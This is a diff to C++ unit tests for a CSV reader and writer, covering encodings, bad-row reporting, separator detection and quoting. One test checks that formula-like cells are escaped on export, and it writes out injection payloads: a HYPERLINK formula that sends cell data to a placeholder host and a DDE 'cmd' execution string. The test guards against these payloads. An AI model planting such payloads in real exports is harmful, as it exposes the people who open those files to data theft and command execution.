@@ -39,11 +39,19 @@ const std::vector<Cells> kRussianCells = {
     {"3", Cp("Сидоров Пётр Ильич"), Cp("Курск, Садовая 9"), "300", "2011"},
 };
 
-std::string Commas(std::string text) {
+std::string Replaced(std::string text, char separator) {
     for (char& c : text) {
-        c = c == ';' ? ',' : c;
+        c = c == ';' ? separator : c;
     }
     return text;
+}
+
+std::string Commas(std::string text) {
+    return Replaced(std::move(text), ',');
+}
+
+std::string Tabs(std::string text) {
+    return Replaced(std::move(text), '\t');
 }
 
 struct Shape {
@@ -100,12 +108,17 @@ TEST(CsvReaderTest, ReadsEveryShape) {
          ',',
          true,
          {{"1", "a", "b", "2", "3"}}},
-        {"blank number is 0, spaces kept, mixed line ends",
-         "  ; a ;b ;\" 7 \";8\r\r\n9;c;d;1;2\r",
+        {"spaces around numbers dropped, in texts kept, mixed line ends",
+         " 5 ; a ;b ;\" 7 \";8\r\r\n9;c;d;1;2\r",
          CsvEncoding::Utf8,
          ';',
          false,
-         {{"0", " a ", "b ", "7", "8"}, {"9", "c", "d", "1", "2"}}},
+         {{"5", " a ", "b ", "7", "8"}, {"9", "c", "d", "1", "2"}}},
+        {"UTF-16 LE with its mark, tab-separated, as a spreadsheet's Unicode text",
+         Encoded("\uFEFF" + Tabs(header + kRussianRows), "UTF-16LE"), CsvEncoding::Utf16, '\t',
+         true, kRussianCells},
+        {"UTF-16 BE with its mark", Encoded("\uFEFF" + kRussianRows, "UTF-16BE"),
+         CsvEncoding::Utf16, ';', false, kRussianCells},
     };
     for (const Shape& shape : shapes) {
         ClientTable rows;
@@ -137,7 +150,9 @@ TEST(CsvReaderTest, ReportsEachBadRowAtTheLineItStarts) {
                               "1;\"a\"x;b;2;3\n"                      // 12
                               "1;a\0b;c;2;3\n"                        // 13 (a zero byte)
                               "2;c;d;4;5\n"                           // 14 good
-                              "3;\"never closed;d;4;5\n6;e;f;7;8\n"s; // 15
+                              ";;\"\";;\n"                            // 15 blank, skipped
+                              " ;a;b;2;3\n"                           // 16
+                              "3;\"never closed;d;4;5\n6;e;f;7;8\n"s; // 17
     ClientTable rows;
     std::vector<CsvBadRow> seen;
     CsvReadOptions options;
@@ -154,7 +169,8 @@ TEST(CsvReaderTest, ReportsEachBadRowAtTheLineItStarts) {
         {11, "Дата заключения договора должна быть целым числом от 0 до 2147483647."},
         {12, "знаки после закрывающей кавычки"},
         {13, "нулевой байт в строке"},
-        {15, "незакрытая кавычка"},
+        {16, "не указан номер клиента"},
+        {17, "незакрытая кавычка"},
     };
     std::vector<std::pair<std::uint64_t, std::string>> reported;
     for (const CsvBadRow& row : report.badRows) {
@@ -163,6 +179,7 @@ TEST(CsvReaderTest, ReportsEachBadRowAtTheLineItStarts) {
     EXPECT_EQ(reported, expected);
     EXPECT_EQ(report.badRowCount, expected.size());
     EXPECT_EQ(seen.size(), expected.size());
+    EXPECT_EQ(report.blankRowCount, 2u);
     EXPECT_EQ(CellsOf(rows),
               (std::vector<Cells>{{"1", "a", "b", "2", "3"}, {"2", "c", "d", "4", "5"}}));
     ASSERT_TRUE(report.note);
@@ -170,8 +187,8 @@ TEST(CsvReaderTest, ReportsEachBadRowAtTheLineItStarts) {
 }
 
 TEST(CsvReaderTest, HugeRecordsAreBadRowsWithTheirTrueCounts) {
-    const std::string bytes =
-        std::string(69999, ';') + "\n1;" + std::string(10 << 20, 'a') + ";b;2;3\r\n2;c;d;4;5\n";
+    const std::string bytes = "x" + std::string(69999, ';') + "\n1;" + std::string(10 << 20, 'a') +
+                              ";b;2;3\r\n2;c;d;4;5\n";
     ClientTable rows;
     const CsvReport report = ReadCsv(bytes, {}, rows);
     ASSERT_EQ(report.badRows.size(), 2u);
@@ -206,6 +223,77 @@ TEST(CsvReaderTest, WholeFileErrorsAddNothing) {
     }
 }
 
+// A UTF-8 file into which a few rows came in Windows-1251: those rows are bad, never garbled.
+TEST(CsvReaderTest, RowsNotInTheFilesUtf8AreBadRows) {
+    const std::string first = kRussianRows.substr(0, kRussianRows.find('\n') + 1);
+    const std::string others = kRussianRows.substr(first.size());
+    std::string bytes;
+    for (int i = 0; i < 20; ++i) {
+        bytes += i == 3 || i == 11 ? Cp(first) : others;
+    }
+    for (const auto& [encoding, mark] :
+         {std::pair{CsvEncoding::Auto, ""}, std::pair{CsvEncoding::Auto, "\xEF\xBB\xBF"},
+          std::pair{CsvEncoding::Utf8, ""}}) {
+        CsvReadOptions options;
+        options.encoding = encoding;
+        ClientTable rows;
+        const CsvReport report = ReadCsv(mark + bytes, options, rows);
+        EXPECT_EQ(report.encoding, CsvEncoding::Utf8);
+        ASSERT_EQ(report.badRows.size(), 2u);
+        EXPECT_EQ(report.badRows[0].line, 7u);
+        EXPECT_EQ(report.badRows[1].line, 22u);
+        EXPECT_EQ(report.badRows[0].reason, "не UTF-8 (похоже на Windows-1251)");
+        std::vector<Cells> expected;
+        for (int i = 0; i < 18; ++i) {
+            expected.insert(expected.end(), kRussianCells.begin() + 1, kRussianCells.end());
+        }
+        EXPECT_EQ(CellsOf(rows), expected);
+    }
+}
+
+TEST(CsvReaderTest, OnlyUtf16OfTheUnicodeEncodingsIsRead) {
+    struct Case {
+        std::string bytes;
+        CsvEncoding encoding;
+        std::optional<std::string> error;
+        std::vector<Cells> rows;
+    };
+    const std::vector<Cells> one = {{"1", Cp("Иванов"), "b", "2", "3"}};
+    const auto refused = [](const char* name) {
+        return "Файл в кодировке "s + name +
+               ", а её программа не читает: сохраните его в UTF-8 или UTF-16.";
+    };
+    const Case cases[] = {
+        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-32LE"),
+         CsvEncoding::Auto,
+         refused("UTF-32 LE"),
+         {}},
+        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-32BE"),
+         CsvEncoding::Utf16,
+         refused("UTF-32 BE"),
+         {}},
+        // No mark: little-endian, as a spreadsheet writes it.
+        {Encoded("1;Иванов;b;2;3\n", "UTF-16LE"), CsvEncoding::Utf16, std::nullopt, one},
+        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-16BE"), CsvEncoding::Utf16, std::nullopt, one},
+    };
+    for (const Case& c : cases) {
+        CsvReadOptions options;
+        options.encoding = c.encoding;
+        ClientTable rows;
+        const CsvReport report = ReadCsv(c.bytes, options, rows);
+        EXPECT_EQ(report.error, c.error);
+        EXPECT_EQ(CellsOf(rows), c.rows);
+    }
+    // A lone surrogate or an odd last byte is no character: its row is bad, the others read.
+    const std::string units = Encoded("\uFEFF1;a;b;2;3\n4;", "UTF-16LE") + "\x00\xD8"s +
+                              Encoded(";c;5;6\n7;d;e;8;9\n1;a", "UTF-16LE") + "x";
+    ClientTable rows;
+    const CsvReport report = ReadCsv(units, {}, rows);
+    EXPECT_EQ(report.badRowCount, 2u);
+    EXPECT_EQ(CellsOf(rows),
+              (std::vector<Cells>{{"1", "a", "b", "2", "3"}, {"7", "d", "e", "8", "9"}}));
+}
+
 TEST(CsvReaderTest, ForcedHeaderChoices) {
     const std::string bytes = "a;b;c;d;e;f\n1;x;y;2;3;extra\n";
     CsvReadOptions options;
@@ -234,6 +322,10 @@ TEST(CsvReaderTest, SeparatorIsTheOneMostRecordsAgreeOn) {
     const Case cases[] = {
         {"1,\"a;b;c;d\",x,2,3\n4,\"e;f\",y,5,6\n", ','}, // quotes honoured
         {"1;a,b;c;2;3\n", ';'},                          // a tie goes to ';'
+        // A tie between two and five fields goes to the five of a client's row.
+        {"1\tИванов, Иван\tОмск, Мира 1\t2\t3\n", '\t'},
+        {"1,Иванов; Иван,Омск; Мира 1,2,3\n4,a;b,c;d,5,6\n", ','},
+        {";;;;\n;;;;\n1\ta,b\tc\t2\t3\n", '\t'}, // blank rows count for none
         {"1\ta\tb\t2\t3\n", '\t'},
         {"nothing to split\n", ';'},
     };
@@ -292,23 +384,24 @@ protected:
     ClientTable m_table;
 };
 
-TEST_F(CsvWriterTest, QuotesOnlyWhatMustBeQuotedAndEndsLinesInCrLf) {
+TEST_F(CsvWriterTest, QuotesEveryTextASpreadsheetWouldSplitAndEndsLinesInCrLf) {
     const std::string text = CsvText(m_table, &kViewHeadings, {0, 1, 2}, {});
     EXPECT_EQ(text, "\xEF\xBB\xBF№ Клиента;ФИО Клиента;Постовые реквизиты;Расчётный счёт;"
                     "Дата заключения договора\r\n"
                     "12;Иванов И.И.;\"ул. Ленина; 5\";100;1999\r\n"
                     "0;\"say \"\"hi\"\"\";\"two\r\nlines\";0;0\r\n"
-                    "7;a,b;tab\there;5;6\r\n");
+                    "7;\"a,b\";\"tab\there\";5;6\r\n");
     CsvWriteOptions tsv;
     tsv.encoding = CsvOutEncoding::Utf8;
     tsv.separator = '\t';
     tsv.header = false;
-    EXPECT_EQ(CsvText(m_table, &kViewHeadings, {2, 0}, tsv),
-              "7\ta,b\t\"tab\there\"\t5\t6\r\n12\tИванов И.И.\tул. Ленина; 5\t100\t1999\r\n");
+    EXPECT_EQ(
+        CsvText(m_table, &kViewHeadings, {2, 0}, tsv),
+        "7\t\"a,b\"\t\"tab\there\"\t5\t6\r\n12\tИванов И.И.\t\"ул. Ленина; 5\"\t100\t1999\r\n");
     CsvWriteOptions cp1251 = tsv;
     cp1251.encoding = CsvOutEncoding::Cp1251;
     EXPECT_EQ(CsvText(m_table, &kViewHeadings, {0}, cp1251),
-              Cp("12\tИванов И.И.\tул. Ленина; 5\t100\t1999\r\n"));
+              Cp("12\tИванов И.И.\t\"ул. Ленина; 5\"\t100\t1999\r\n"));
 }
 
 TEST_F(CsvWriterTest, RoundTripsForEveryOption) {
@@ -331,6 +424,43 @@ TEST_F(CsvWriterTest, RoundTripsForEveryOption) {
                 EXPECT_EQ(CellsOf(rows), CellsOf(m_table)) << what;
             }
         }
+    }
+}
+
+// Cells a spreadsheet would run as formulas go out behind an apostrophe unless kept, and read
+// back as they were; numbers never get one.
+TEST_F(CsvWriterTest, FormulaTextsGoOutAsTextAndReadBackAsTheyWere) {
+    struct Case {
+        Cells cells;
+        std::string line; // as exported
+        std::string kept; // with the formulas kept
+    };
+    const Case cases[] = {
+        {{"1", "=HYPERLINK(\"http://x?d=\"&A1)", "@SUM(A1)", "2", "3"},
+         "1;\"'=HYPERLINK(\"\"http://x?d=\"\"&A1)\";'@SUM(A1);2;3\r\n",
+         "1;\"=HYPERLINK(\"\"http://x?d=\"\"&A1)\";@SUM(A1);2;3\r\n"},
+        {{"0", "+cmd|' /C calc'!A0", "-1", "0", "6"},
+         "0;'+cmd|' /C calc'!A0;'-1;0;6\r\n",
+         "0;+cmd|' /C calc'!A0;-1;0;6\r\n"},
+        {{"7", "'quoted", "\tTab", "8", "9"},
+         "7;''quoted;\"'\tTab\";8;9\r\n",
+         "7;'quoted;\"\tTab\";8;9\r\n"},
+        {{"7", "\rCR", "a=b", "8", "9"}, "7;\"'\rCR\";a=b;8;9\r\n", "7;\"\rCR\";a=b;8;9\r\n"},
+        {{"1", "'a", "''", "2", "3"}, "1;''a;''';2;3\r\n", "1;'a;'';2;3\r\n"},
+    };
+    for (const Case& c : cases) {
+        ClientTable table;
+        AppendRows(table, {c.cells});
+        CsvWriteOptions options;
+        options.encoding = CsvOutEncoding::Utf8;
+        options.header = false;
+        const std::string written = CsvText(table, nullptr, {0}, options);
+        EXPECT_EQ(written, c.line);
+        ClientTable rows;
+        EXPECT_EQ(ReadCsv(written, {}, rows).badRowCount, 0u) << written;
+        EXPECT_EQ(CellsOf(rows), std::vector<Cells>{c.cells}) << written;
+        options.protectFormulas = false;
+        EXPECT_EQ(CsvText(table, nullptr, {0}, options), c.kept);
     }
 }
 
